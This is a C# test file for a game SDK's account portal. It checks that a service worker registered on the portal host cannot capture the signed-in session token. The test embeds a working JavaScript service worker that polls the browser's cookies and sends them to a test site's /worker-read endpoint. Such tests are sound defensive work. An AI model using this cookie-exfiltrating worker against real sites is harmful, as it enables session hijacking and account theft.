using System.Text;
using Quillmarsh.Engine;
using Quillmarsh.Sandbox.Server;

namespace Quillmarsh.Accounts.Tests.Portal;

/// <summary>What the browser does beside the portal's checked page: its workers, what a page sends as it closes, and addresses.</summary>
public class AroundThePageTests
{
    private const string Dropped = "A request that the browser sent by itself to ";
    private const string ThrownAway =
        "A page that was opened apart has closed, and nothing of it is left in the browser.";

    public static TheoryData<string> WorkerPorts => new() { "", $":{Hosts.DirectoryPort + Hosts.SecureOffset}" };

    [ScenarioTable]
    [MemberData(nameof(WorkerPorts))]
    public async Task AServiceWorkerThatRanOnThePortalsHostBeforeItWasCarriedNeverReadsTheSession(string port)
    {
        var (game, sdk, page) = await PortalTests.SignedIn("wren@inn.test");
        var token = sdk.StateManager.Core.Context.Token!;
        // It reads the browser's cookies ten times a second and sends them to a site of the same domain.
        Serve(
            game,
            "/reader.js",
            "text/javascript",
            $$"""
            addEventListener('install', () => skipWaiting());
            setInterval(() => cookieStore.getAll()
              .then(cookies => fetch('https://{{Hosts.Site}}/worker-read?' + encodeURIComponent(JSON.stringify(cookies)), { mode: 'no-cors' }))
              .catch(() => {}), 100);
            """
        );
        Serve(
            game,
            "/register",
            "text/html; charset=utf-8",
            "<!doctype html><script>navigator.serviceWorker.register('/reader.js').then(() => navigator.serviceWorker.ready).then(() => document.title = 'registered')</script>"
        );
        var client = sdk.StateManager.Core.WebViewClient;
        client.ShowOrCreateWebview($"https://{Hosts.Portal}{port}/register");
        await page.Until("document.title === 'registered'");
        client.Close();

        sdk.BindPhone();
        await page.Sees("绑定之后");
        await page.Until("document.cookie.includes('session=')");
        var set = game.Server.Traffic.Requests.Count;
        await game.Until(() => game.Server.Traffic.Requests.Skip(set).Count(seen => seen.Path == "/worker-read") >= 5);

        Assert.DoesNotContain(
            game.Server.Traffic.Requests,
            seen => Uri.UnescapeDataString(seen.Query).Contains(token, StringComparison.Ordinal)
        );
    }

    private static bool ToPortal(string host) => host.StartsWith(Hosts.Portal, StringComparison.Ordinal);

    private static void Serve(Game game, string path, string type, string body) =>
        game.Server.Traffic.Override(path, Reply.Bytes(Encoding.UTF8.GetBytes(body)).WithHeader("Content-Type", type));
}
